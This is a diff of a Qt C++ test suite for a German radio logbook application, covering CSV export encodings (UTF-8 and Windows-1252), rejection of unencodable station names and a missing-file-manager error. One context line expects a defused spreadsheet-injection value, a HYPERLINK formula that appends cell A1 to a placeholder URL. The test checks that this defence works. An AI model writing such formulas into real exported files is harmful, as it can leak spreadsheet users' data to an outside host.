@@ -291,7 +291,7 @@ private slots:
 
         onNextDialog<TDLG_Setup>([](TDLG_Setup* d) {
             QCOMPARE(d->windowTitle(), QStringLiteral("Einstellungen"));
-            QCOMPARE(d->size(), QSize(369, 297));
+            QCOMPARE(d->size(), QSize(369, 373));
             d->findChild<TVistaQuadCheckBox*>(QStringLiteral("CheckBox_ShowFlag"))->Click();
             d->findChild<TVistaQuadCheckBox*>(QStringLiteral("CheckBox_OnlyRS"))->Click();
             d->findChild<TVistaQuadCheckBox*>(QStringLiteral("CheckBox_DrawMods"))->Click();
@@ -313,8 +313,19 @@ private slots:
         QVERIFY(g->colWidths(flagCol) > 0);
     }
 
+    // UTF-8 as this desktop's programs read it, or Windows-1252 when the
+    // settings dialog asks for it; no byte-order mark in either.
+    void csvExportOfTheOverview_data()
+    {
+        QTest::addColumn<bool>("windows1252");
+        QTest::addColumn<QByteArray>("land");
+        QTest::newRow("UTF-8") << false << QByteArray("\xC3\x96sterreich");
+        QTest::newRow("Windows-1252") << true << QByteArray("\xD6sterreich");
+    }
     void csvExportOfTheOverview()
     {
+        QFETCH(bool, windows1252);
+        QFETCH(QByteArray, land);
         FreshHome home;
         home.makeLogbook(statements({kThree[1]}));
         ScriptedMessages messages;
@@ -322,6 +333,17 @@ private slots:
         TForm_Kalvo window;
         window.show();
         QVERIFY(QTest::qWaitForWindowExposed(&window));
+        if (windows1252) {
+            onNextDialog<TDLG_Setup>([](TDLG_Setup* d) {
+                auto* box = child<TVistaQuadCheckBox>(d, QStringLiteral("CheckBox_CsvWindows1252"));
+                QVERIFY(!box->Checked());
+                QCOMPARE(box->Caption(), QStringLiteral("CSV für Windows (Windows-1252)"));
+                click(box);
+                clickChild(d, QStringLiteral("Button_OK"));
+            });
+            clickMenuItem(&window, "mMenu", "mSetup");
+            QVERIFY(SetupOptions.CsvWindows1252);
+        }
         messages.shown.clear();
         const QString target = home.dir.filePath(QStringLiteral("Logbuch"));
         files.answer(target);
@@ -331,13 +353,16 @@ private slots:
         QCOMPARE(files.shown[0].title, QStringLiteral("Daten exportieren..."));
         QCOMPARE(files.shown[0].fileName, QStringLiteral("Logbuch.csv"));
         QCOMPARE(files.shown[0].filters, QStringLiteral("CSV-Format (*.csv)|*.csv"));
-        QVERIFY(messages.shown[0].text.startsWith(QStringLiteral("Da die Übersicht doppelte Zeilen enthält")));
+        QCOMPARE(messages.shown[0].text,
+                 QStringLiteral("Da die Übersicht doppelte Zeilen enthält, muss die Zeilenhöhe in der "
+                                "Tabellenkalkulation (z.B. LibreOffice Calc oder Excel) vergrößert werden (z.B. 30). "
+                                "Bitte passen Sie auch die Spaltenbreite an die Textlänge an."));
         QFile f(target + QStringLiteral(".csv"));
         QVERIFY(f.open(QIODevice::ReadOnly));
         const QByteArray bytes = f.readAll();
         QVERIFY(bytes.startsWith("\"Nr\";\"Datum\r\nZeit\";\"Kanal\r\nFrequenz\";"));
-        QVERIFY(bytes.contains("\"1\";\"02.12.2026\r\n10:02\";\"2\r\n27.020\";\"FM\r\n5\";\"Tabasco\r\nOp\";\"Ort\r\n"
-                               "\xD6sterreich\";\"59\r\n57\";\"\r\n\";\"\";\"a;b \"\"q\"\"\"\r\n"));
+        QVERIFY(bytes.contains("\"1\";\"02.12.2026\r\n10:02\";\"2\r\n27.020\";\"FM\r\n5\";\"Tabasco\r\nOp\";\"Ort\r\n" +
+                               land + "\";\"59\r\n57\";\"\r\n\";\"\";\"a;b \"\"q\"\"\"\r\n"));
         QCOMPARE(messages.shown.size(), 1); // no message after the overview's export
 
         // An existing file: "Nein" writes nothing.
@@ -372,7 +397,7 @@ private slots:
         clickToolButton(&window, "TB_QSO_Save");
         QFile f(target);
         QVERIFY(f.open(QIODevice::ReadOnly));
-        const QList<QStringList> records = ParseCsv(QString::fromLatin1(f.readAll()));
+        const QList<QStringList> records = ParseCsv(QString::fromUtf8(f.readAll()));
         QCOMPARE(records.size(), 2);
         QCOMPARE(records[0][ColumnIndex(OverviewColumn::StationOperator)], QStringLiteral("Station\r\nOperator"));
         const QStringList& row = records[1];
@@ -380,6 +405,30 @@ private slots:
         QCOMPARE(row[ColumnIndex(OverviewColumn::StationOperator)], QStringLiteral("A|B\r\nOp"));
         QCOMPARE(row[ColumnIndex(OverviewColumn::QTHLand)], QStringLiteral("Ort\r\n'-|-"));
         QCOMPARE(row[ColumnIndex(OverviewColumn::Bemerkung)], QStringLiteral("'=HYPERLINK(\"http://x\"&A1;\"k\")|2"));
+    }
+
+    // Windows-1252 cannot hold a Polish station: the export names it and
+    // writes nothing.
+    void csvForWindowsRefusesWhatItCannotHold()
+    {
+        FreshHome home;
+        home.makeLogbook(statements({contact(1, "2026-12-01", "SP Łódź", "Polen", 0), kThree[1]}));
+        ScriptedMessages messages;
+        ScriptedFileDialogs files;
+        TForm_Kalvo window;
+        window.show();
+        QVERIFY(QTest::qWaitForWindowExposed(&window));
+        SetupOptions.CsvWindows1252 = true;
+        messages.shown.clear();
+        const QString target = home.dir.filePath(QStringLiteral("Logbuch.csv"));
+        files.answer(target);
+        QTRY_VERIFY(child<QAction>(&window, "TB_QSO_Save")->isEnabled());
+        clickToolButton(&window, "TB_QSO_Save");
+        QCOMPARE(messages.shown.size(), 2);
+        QCOMPARE(messages.shown[1].kind, MsgKind::Error);
+        QVERIFY(messages.shown[1].text.startsWith(
+            QStringLiteral("Dieser Wert lässt sich in Windows-1252 nicht schreiben:\n\"SP Łódź\"\n\n")));
+        QVERIFY(!QFile::exists(target));
     }
 
     void settingsAreWrittenOnClose()
@@ -521,9 +570,23 @@ private slots:
         QVERIFY(QTest::qWaitForWindowExposed(&window));
         QString opened;
         SetLinkOpener([&opened](const QString& address) { opened = address; });
+        messages.shown.clear();
         clickMenuItem(&window, "mMenu", "mExplore");
         QCOMPARE(opened, QUrl::fromLocalFile(home.documents()).toString());
+        QCOMPARE(child<QAction>(&window, "mExplore")->statusTip(),
+                 QStringLiteral("Verzeichnis im Dateimanager öffnen"));
+        QVERIFY(messages.shown.isEmpty());
+        // No file manager on the desktop: the user is told, not left waiting.
+        SetCheckedLinkOpener([](const QString&) { return false; });
+        clickMenuItem(&window, "mMenu", "mExplore");
+        QCOMPARE(messages.shown.size(), 1);
+        QCOMPARE(messages.shown[0].kind, MsgKind::Error);
+        QCOMPARE(messages.shown[0].text,
+                 QStringLiteral("Es ist kein Dateimanager eingerichtet, der das Verzeichnis \"") + home.documents() +
+                     QStringLiteral("\" öffnen kann.\n\nBitte öffnen Sie das Verzeichnis "
+                                    "selbst."));
         SetLinkOpener(nullptr);
+        messages.shown.clear();
 
         TDLG_Info info(&window);
         QCOMPARE(info.windowTitle(), QStringLiteral("Information"));
